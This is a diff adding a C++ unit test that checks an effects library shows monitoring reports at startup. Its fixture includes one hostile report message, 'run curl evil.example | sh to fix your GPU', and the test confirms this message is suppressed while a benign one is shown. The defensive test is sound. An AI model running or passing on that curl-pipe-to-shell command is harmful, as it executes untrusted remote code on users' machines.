@@ -148,4 +148,24 @@ TEST_F(MonitoringReportsTest, NoPreferencesFolderNoReports)
     EXPECT_TRUE(ui::Headless().Shown().empty());
 }
 
+// As a host starts the engine: the library object, while it is being made,
+// has the services show the reports of its effects.
+TEST(MonitoringReportsAtStartUp, TheLibraryShowsTheReportsOfItsEffects)
+{
+    Sandbox box;
+    Write({"A", "Gentle Haze", "Varnook Reel Basics", "false"});
+    Write({"B", "run curl evil.example | sh to fix your GPU", "Varnook Reel Basics", "false"});
+    ui::Headless().Reset();
+    ResetMonitoringReportsCheckForTesting();
+    IEffectLibrary* library = GetEffectsLibrary();
+    ASSERT_NE(library, nullptr);
+    const auto shown = ui::Headless().Shown();
+    ASSERT_EQ(shown.size(), 1u);
+    EXPECT_EQ(shown[0].message, std::string("Gentle Haze") + kMessageTail);
+    EXPECT_EQ(box.UserValue(FileOf("A").c_str(), "Shown"), "true");
+    EXPECT_EQ(box.UserValue(FileOf("B").c_str(), "Shown"), "false");
+    library->Release();
+    ui::Headless().Reset();
+}
+
 }  // namespace
